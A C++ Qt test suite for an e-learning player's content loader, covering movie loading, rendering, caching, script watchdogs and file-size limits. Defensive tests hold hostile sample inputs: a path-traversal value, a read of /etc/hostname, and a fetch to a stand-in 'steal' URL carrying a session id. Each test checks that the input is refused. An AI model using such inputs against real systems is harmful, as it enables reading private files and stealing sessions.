#include "FolderRelay.h"

#include "platform/Bitmap.h"
#include "platform/Clock.h"
#include "platform/ContentLoader.h"
#include "platform/CourseFiles.h"
#include "platform/FileRelay.h"
#include "platform/Log.h"
#include "platform/MovieButton.h"
#include "platform/MovieClip.h"
#include "platform/ScriptWatchdog.h"
#include "platform/Stage.h"
#include "platform/TextField.h"

#include <QDir>
#include <QFileInfo>
#include <QImage>
#include <QQuickWindow>
#include <QScopeGuard>
#include <QSignalSpy>
#include <QTcpServer>
#include <QTcpSocket>
#include <QTemporaryDir>
#include <QTest>

using namespace platform;

namespace {

QStringList g_log;
void collectLog(const QString &line)
{
    g_log << line;
}

const QString OK_MOVIES = QStringLiteral(LECTERN_FIXTURES_DIR "/ok-movies");
const QString BROKEN_MOVIES = QStringLiteral(LECTERN_FIXTURES_DIR "/broken-movies");

bool near(QRgb a, QColor b, int tolerance = 8)
{
    return std::abs(qRed(a) - b.red()) <= tolerance && std::abs(qGreen(a) - b.green()) <= tolerance
        && std::abs(qBlue(a) - b.blue()) <= tolerance;
}

// Serves the files of a folder over HTTP on the loopback interface, and counts the requests.
class FolderServer : public QTcpServer
{
public:
    explicit FolderServer(const QString &folder)
        : _folder(folder)
    {
        listen(QHostAddress::LocalHost);
        connect(this, &QTcpServer::newConnection, this, [this] {
            while (QTcpSocket *socket = nextPendingConnection()) {
                connect(socket, &QTcpSocket::readyRead, socket, [this, socket] { answer(socket); });
                connect(socket, &QTcpSocket::disconnected, socket, &QObject::deleteLater);
            }
        });
    }

    QString base() const { return QStringLiteral("http://127.0.0.1:%1/course/").arg(serverPort()); }
    QStringList requests;

private:
    void answer(QTcpSocket *socket)
    {
        const QByteArray head = socket->peek(socket->bytesAvailable());
        if (!head.contains("\r\n\r\n"))
            return;
        socket->readAll();
        const QList<QByteArray> words = head.left(head.indexOf("\r\n")).split(' ');
        const QString path = words.value(1).startsWith("/course/")
            ? QString::fromUtf8(words.value(1).mid(8))
            : QString();
        requests << path;
        QFile file(QDir(_folder).filePath(path));
        QByteArray body;
        QByteArray status = "404 Not Found";
        if (!path.isEmpty() && !path.contains("..") && file.open(QIODevice::ReadOnly)) {
            body = file.readAll();
            status = "200 OK";
        }
        socket->write("HTTP/1.1 " + status + "\r\nContent-Length: "
                      + QByteArray::number(body.size()) + "\r\nConnection: close\r\n\r\n" + body);
        socket->disconnectFromHost();
    }

    QString _folder;
};

} // namespace

class TestContentLoader : public QObject
{
    Q_OBJECT

    std::unique_ptr<QQuickWindow> _window;
    Stage *_stage = nullptr;

    // Loading is asynchronous: what is due comes when the clock moves on.
    void settle() { Clock::instance().advance(0); }

    bool loadAndWait(ContentLoader &loader, const QString &path)
    {
        QSignalSpy completed(&loader, &ContentLoader::completed);
        QSignalSpy failed(&loader, &ContentLoader::failed);
        loader.load(path);
        if (!completed.isEmpty() || !failed.isEmpty())
            return false; // outcomes come after load() returns
        for (int i = 0; i < 100 && completed.isEmpty() && failed.isEmpty(); ++i)
            settle();
        return !completed.isEmpty();
    }

private Q_SLOTS:
    void initTestCase()
    {
        Clock::useVirtualTime();
        setLogSink(collectLog);
    }

    void init()
    {
        CourseFiles::setCurrent(CourseFiles(OK_MOVIES));
        _window = std::make_unique<QQuickWindow>();
        _window->resize(Stage::DEFAULT_WIDTH, Stage::DEFAULT_HEIGHT);
        _window->setColor(Qt::white);
        _stage = new Stage(_window.get());
        _window->show();
        QVERIFY(QTest::qWaitForWindowExposed(_window.get()));
        g_log.clear();
    }

    void cleanup()
    {
        delete _stage;
        _window.reset();
        CourseFiles::setCurrent(CourseFiles());
    }

    void loadsAContentMovie()
    {
        ContentLoader loader;
        QSignalSpy initialized(&loader, &ContentLoader::initialized);
        QVERIFY2(loadAndWait(loader, "TestMovie.swf"), qPrintable(loader.errorString()));
        QCOMPARE(initialized.size(), 1);
        QCOMPARE(loader.fileName(), QStringLiteral("TestMovie.swf"));
        QVERIFY(loader.url().toString().endsWith("/ok-movies/TestMovie.qml"));
        MovieClip *movie = loader.movie();
        QVERIFY(movie);
        // In the loader's holder, which stands where the loader does.
        QCOMPARE(movie->parentItem()->parentItem(), &loader);
        QCOMPARE(movie->parentItem()->size(), loader.size());
        QCOMPARE(movie->totalFrames(), 60);
        QCOMPARE(movie->currentLabels(), (QStringList {"intro", "step0", "step1"}));
        QVERIFY(movie->childByName("panel"));
        QCOMPARE(movie->clips().size(), 1);
        QVERIFY(!movie->childByName("dot"));
        QVERIFY(movie->buttons().isEmpty());
        QCOMPARE(movie->callOperation("init", {"course/"}).toString(),
                 QStringLiteral("ready:course/"));
        QCOMPARE(movie->readProperty("pathPrefix").toString(), QStringLiteral("course/"));

        // The movie's events reach its host.
        QVariant value;
        loader.addEventListener("answered", [&](Event &event) { value = event.value("value"); });
        movie->callOperation("answer");
        QCOMPARE(value.toInt(), 42);

        // Its own picture came from its folder.
        auto *logo = movie->childByName("logo");
        QCOMPARE(logo->property("status").toInt(), 1); // Image.Ready
        QCOMPARE(logo->width(), 64.0);

        // It plays: the button and the input field arrive on frame 30, where it rests.
        Clock::instance().advanceFrames(29);
        QCOMPARE(movie->currentFrame(), 30);
        QCOMPARE(movie->currentLabel(), QStringLiteral("step1"));
        QCOMPARE(movie->buttons().size(), 1);
        QCOMPARE(movie->inputFields().size(), 1);
        Clock::instance().advanceFrames(5);
        QCOMPARE(movie->currentFrame(), 30);

        const QPointer<MovieClip> watch(movie);
        const QPointer<MovieClip> spinner(movie->findChild<MovieClip *>("spinner"));
        const int spinnerFrame = spinner->currentFrame();
        loader.unload();
        QVERIFY(!movie->parentItem());
        Clock::instance().advanceFrames(3); // stopped: nothing moves any more
        QCOMPARE(spinner->currentFrame(), spinnerFrame);
        QCoreApplication::sendPostedEvents(nullptr, QEvent::DeferredDelete);
        QVERIFY(!watch);
        QCOMPARE(loader.content(), nullptr);
        QCOMPARE(loader.status(), ContentLoader::Status::Empty);
    }

    // The host may unload the movie from a listener that the movie's own script set off.
    void unloadFromTheMoviesOwnEvent()
    {
        ContentLoader loader;
        QVERIFY(loadAndWait(loader, "TestMovie.swf"));
        const QPointer<MovieClip> movie(loader.movie());
        loader.addEventListener("answered", [&](Event &) { loader.unload(); });
        bool ok = false;
        movie->callOperation("answer", {}, &ok);
        QVERIFY(ok);
        QCOMPARE(loader.content(), nullptr);
        QCoreApplication::sendPostedEvents(nullptr, QEvent::DeferredDelete);
        QVERIFY(!movie);
    }

    void theRendererShowsTheMovie()
    {
        auto *loader = new ContentLoader;
        QVERIFY(loadAndWait(*loader, "TestMovie.swf"));
        _stage->addChild(loader);
        QImage frame = _stage->grab();
        frame.save(QDir::current().filePath("TestMovie-frame1.png"));
        QVERIFY(near(frame.pixel(10, 10), QColor("#f4f1ea"))); // background
        QVERIFY(near(frame.pixel(100, 280), QColor("#d03030"))); // panel
        QVERIFY(qGray(frame.pixel(260, 303)) < qGray(QColor("#f4f1ea").rgb()) - 30); // its shadow
        QVERIFY(near(frame.pixel(830, 160), QColor("#30a050"))); // arrow
        QVERIFY(near(frame.pixel(640, 160), QColor("#f4f1ea"))); // no dot yet
        QVERIFY(near(frame.pixel(92, 392), QColor(128, 0, 255))); // logo.png at x 60
        int white = 0; // the title, in white on the panel
        for (int x = 80; x < 440; ++x)
            for (int y = 90; y < 140; ++y)
                white += qGray(frame.pixel(x, y)) > 240;
        QVERIFY(white > 100);

        Clock::instance().advanceFrames(14); // frame 15
        frame = _stage->grab();
        frame.save(QDir::current().filePath("TestMovie-frame15.png"));
        QVERIFY(near(frame.pixel(640, 160), QColor("#2060d0"))); // the dot is on frames 10 to 29

        Clock::instance().advanceFrames(15); // frame 30: rest, button shown
        frame = _stage->grab();
        frame.save(QDir::current().filePath("TestMovie-frame30.png"));
        QVERIFY(near(frame.pixel(640, 160), QColor("#f4f1ea")));
        QVERIFY(near(frame.pixel(960, 545), QColor("#404040"))); // stepnext, up
        QVERIFY(near(frame.pixel(192, 392), QColor(128, 0, 255))); // logo moved to x 160
        QVERIFY(near(frame.pixel(70, 392), QColor("#f4f1ea")));
        delete loader;
    }

    void brokenMovies_data()
    {
        QTest::addColumn<QString>("path");
        QTest::addColumn<QString>("error");
        QTest::newRow("not QML") << "NotQml.swf"
                                 << "NotQml.qml:1";
        QTest::newRow("root is not a MovieClip")
            << "WrongRoot.qml"
            << "the root of a content movie must be a MovieClip";
        QTest::newRow("unknown type") << "UnknownType.qml"
                                      << "NoSuchThing is not a type";
        QTest::newRow("reads outside the course") << "EscapingImport.qml"
                                                  << "EscapingImport.qml";
        QTest::newRow("missing file") << "Missing.swf"
                                      << "URL Not Found";
        QTest::newRow("path leaving the course") << "../ok-movies/TestMovie.swf"
                                                 << "Refused path outside the course folder";
        QTest::newRow("not a picture") << "NotAPicture.png"
                                       << "not a picture this player can show";
        QTest::newRow("starts a worker thread") << "StartsAWorker.qml"
                                                << "WorkerScript is not a type";
    }

    void brokenMovies()
    {
        QFETCH(QString, path);
        QFETCH(QString, error);
        CourseFiles::setCurrent(CourseFiles(BROKEN_MOVIES));
        ContentLoader loader;
        QSignalSpy failed(&loader, &ContentLoader::failed);
        QVERIFY(!loadAndWait(loader, path));
        QCOMPARE(failed.size(), 1);
        QCOMPARE(loader.status(), ContentLoader::Status::Failed);
        QCOMPARE(loader.content(), nullptr);
        QVERIFY2(loader.errorString().contains(error), qPrintable(loader.errorString()));
        QVERIFY(g_log.join('\n').contains("> ContentLoader > load > "));
        if (path.startsWith(".."))
            QVERIFY(g_log.join('\n').contains(
                "> CourseFiles > resolve > refused ../ok-movies/TestMovie.swf"));
        if (path == "EscapingImport.qml")
            QVERIFY(g_log.join('\n').contains("> QmlEngines > intercept > refused file://"));
    }

    // The limit is lowered so the endless scripts end quickly; nothing here waits.
    void scriptsThatNeverReturnAreCutOff_data()
    {
        QTest::addColumn<QString>("path");
        QTest::addColumn<int>("frames");
        QTest::addColumn<QString>("operation");
        QTest::addColumn<QString>("logged");
        QTest::newRow("while the movie is made")
            << "SpinsWhenMade.qml" << 0 << QString() << "> ContentLoader > load > ";
        QTest::newRow("on a frame") << "Spins.qml" << 2 << QString()
                                    << "> MovieClip > abandon > frame 3: script ran longer";
        QTest::newRow("in an operation") << "Spins.qml" << 0 << "spin"
                                         << "> MovieClip > abandon > spin: script ran longer";
        QTest::newRow("on a click") << "Spins.qml" << 0 << "click"
                                    << "> MovieClip > abandon > click: script ran longer";
    }
    void scriptsThatNeverReturnAreCutOff()
    {
        QFETCH(QString, path);
        QFETCH(int, frames);
        QFETCH(QString, operation);
        QFETCH(QString, logged);
        ScriptWatchdog::setLimit(50);
        const auto restore = qScopeGuard([] { ScriptWatchdog::setLimit(1000); });
        CourseFiles::setCurrent(CourseFiles(BROKEN_MOVIES));
        ContentLoader loader;
        QSignalSpy failed(&loader, &ContentLoader::failed);
        const bool loads = loadAndWait(loader, path);
        QCOMPARE(loads, frames > 0 || !operation.isEmpty());
        if (loads) {
            QVERIFY(failed.isEmpty());
            Clock::instance().advanceFrames(frames);
            if (operation == u"click") {
                _stage->addChild(&loader);
                QTest::mouseClick(_window.get(), Qt::LeftButton, {}, QPoint(50, 20));
                loader.setParentItem(nullptr);
            } else if (!operation.isEmpty()) {
                bool ok = true;
                loader.movie()->callOperation(operation, {}, &ok);
                QVERIFY(!ok);
            }
        }
        QCOMPARE(failed.size(), 1);
        QVERIFY2(failed.first().first().toString().contains("script ran longer than 50 ms"),
                 qPrintable(failed.first().first().toString()));
        QCOMPARE(loader.status(), ContentLoader::Status::Failed);
        QCOMPARE(loader.content(), nullptr);
        QVERIFY2(g_log.join('\n').contains(logged), qPrintable(g_log.join('\n')));

        // The engine runs the next movie's scripts as before.
        ScriptWatchdog::setLimit(ScriptWatchdog::DEFAULT_LIMIT_MS);
        CourseFiles::setCurrent(CourseFiles(OK_MOVIES));
        QVERIFY(loadAndWait(loader, "TestMovie.swf"));
        QCOMPARE(loader.movie()->callOperation("init", {"x/"}).toString(),
                 QStringLiteral("ready:x/"));
    }

    void loadsAPicture()
    {
        ContentLoader loader;
        QVERIFY(loadAndWait(loader, "picture.png"));
        auto *bitmap = qobject_cast<Bitmap *>(loader.content());
        QVERIFY(bitmap);
        QCOMPARE(bitmap->size(), QSizeF(40, 30));
        QCOMPARE(QColor(bitmap->image().pixel(5, 5)), QColor(0, 160, 80));
        QCOMPARE(loader.movie(), nullptr);
    }

    // Loaders of one file show one decoded picture; a file written anew shows what it holds now,
    // read whole (a file larger than what was first stated is read to its end).
    void loadersOfOneFileShareItsPicture()
    {
        QTemporaryDir course;
        const auto write = [&](const QColor &color, int width) {
            QImage picture(width, 20, QImage::Format_RGB32);
            picture.fill(color);
            return picture.save(course.filePath("thumb.png"));
        };
        QVERIFY(write(Qt::red, 30));
        CourseFiles::setCurrent(CourseFiles(course.path()));
        ContentLoader strip, grid;
        QVERIFY(loadAndWait(strip, "thumb.png"));
        QVERIFY(loadAndWait(grid, "thumb.png"));
        const auto image = [](const ContentLoader &loader) {
            auto *bitmap = qobject_cast<Bitmap *>(loader.content());
            return bitmap ? bitmap->image() : QImage();
        };
        QCOMPARE(image(grid).cacheKey(), image(strip).cacheKey());
        QCOMPARE(grid.bytes().size(), QFileInfo(course.filePath("thumb.png")).size());

        QVERIFY(write(Qt::blue, 50));
        ContentLoader later;
        QVERIFY(loadAndWait(later, "thumb.png"));
        QCOMPARE(image(later).size(), QSize(50, 20));
        QCOMPARE(QColor(image(later).pixel(3, 3)), QColor(Qt::blue));
        QCOMPARE(QColor(image(strip).pixel(3, 3)), QColor(Qt::red));
    }

    // A course served over HTTP: the movie, its picture and its own requests come from the
    // course's host; nothing else is reached.
    void loadsAMovieFromTheCourseServer()
    {
        FolderServer server(OK_MOVIES);
        QVERIFY(server.isListening());
        CourseFiles::setCurrent(CourseFiles(server.base()));
        ContentLoader loader;
        QSignalSpy completed(&loader, &ContentLoader::completed);
        QSignalSpy progress(&loader, &ContentLoader::progress);
        loader.load("TestMovie.swf");
        QVERIFY(completed.wait(5000)); // real network I/O on the loopback
        QVERIFY(!progress.isEmpty());
        MovieClip *movie = loader.movie();
        QVERIFY(movie);
        QCOMPARE(loader.url().toString(), server.base() + "TestMovie.qml");
        auto *logo = movie->childByName("logo");
        QTRY_COMPARE(logo->property("status").toInt(), 1); // Image.Ready, fetched from the server
        QVERIFY(server.requests.contains("logo.png"));

        ContentLoader missing;
        QSignalSpy failed(&missing, &ContentLoader::failed);
        missing.load("Missing.swf");
        QVERIFY(failed.wait(5000));
        QVERIFY(missing.errorString().contains("Missing.qml"));
    }

    // A course on an LMS that only its own signed-in browser may read: the movie, its picture
    // (fetched in the QML engine's own thread) and everything else come through the file
    // relay, each once a run, and the addresses the relay does not serve stay out of it.
    void loadsAMovieThroughTheFileRelay()
    {
        const QUrl folder(QStringLiteral("https://lms.example.com/pkg/7/course/"));
        auto relay = std::make_shared<FolderRelay>(OK_MOVIES);
        FileRelay::install(relay, folder);
        const auto uninstall = qScopeGuard([] { FileRelay::install(nullptr, {}); });
        CourseFiles::setCurrent(CourseFiles(folder.toString()));

        ContentLoader loader;
        QSignalSpy completed(&loader, &ContentLoader::completed);
        loader.load("TestMovie.swf");
        QVERIFY(completed.wait(5000));
        MovieClip *movie = loader.movie();
        QVERIFY(movie);
        auto *logo = movie->childByName("logo");
        QTRY_COMPARE(logo->property("status").toInt(), 1); // Image.Ready
        QCOMPARE(relay->asked.count("TestMovie.qml"), 1);
        QCOMPARE(relay->asked.count("logo.png"), 1);

        ContentLoader again;
        QSignalSpy againCompleted(&again, &ContentLoader::completed);
        again.load("TestMovie.swf");
        QVERIFY(againCompleted.wait(5000));
        QCOMPARE(relay->asked.count("TestMovie.qml"), 1); // the run's copy

        ContentLoader missing;
        QSignalSpy failed(&missing, &ContentLoader::failed);
        missing.load("Missing.swf");
        QVERIFY(failed.wait(5000));
        QVERIFY2(missing.errorString().contains("Missing.qml"), qPrintable(missing.errorString()));
        QVERIFY(relay->asked.contains("Missing.qml"));
    }

    // The size is read before the file: a course cannot make the player read a huge one whole.
    void aFileTooLargeIsNotRead()
    {
        QTemporaryDir course;
        QFile big(course.filePath("Big.qml"));
        QVERIFY(big.open(QIODevice::WriteOnly));
        QVERIFY(big.resize(ContentLoader::MAX_FILE_SIZE + 1)); // sparse: nothing is written
        big.close();
        CourseFiles::setCurrent(CourseFiles(course.path()));
        ContentLoader loader;
        QVERIFY(!loadAndWait(loader, "Big.swf"));
        QVERIFY2(loader.errorString().endsWith("Big.qml: larger than 64 MB, not read"),
                 qPrintable(loader.errorString()));
        QVERIFY(loader.failedFetching());
        QVERIFY(loader.bytes().isEmpty());
    }

    void contentStaysInsideItsCourse()
    {
        CourseFiles::setCurrent(CourseFiles(BROKEN_MOVIES));
        ContentLoader loader;
        QVERIFY(loadAndWait(loader, "ReachesOutside.qml"));
        MovieClip *movie = loader.movie();
        QVERIFY(movie);
        QCOMPARE(movie->childByName("inside")->property("status").toInt(), 1); // Ready
        QVERIFY(movie->childByName("outside")->property("status").toInt() != 1);
        QVERIFY(
            g_log.join('\n').contains("> QmlEngines > intercept > refused file:///etc/hostname"));
        movie->callOperation("fetch", {"http://elsewhere.example/steal?session=s3cr3t"});
        QVERIFY(g_log.join('\n').contains(
            "> QmlEngines > network > refused http://elsewhere.example/steal"));
        QVERIFY(!g_log.join('\n').contains("s3cr3t")); // a query may carry a session id
    }
};

QTEST_MAIN(TestContentLoader)
#include "tst_contentloader.moc"
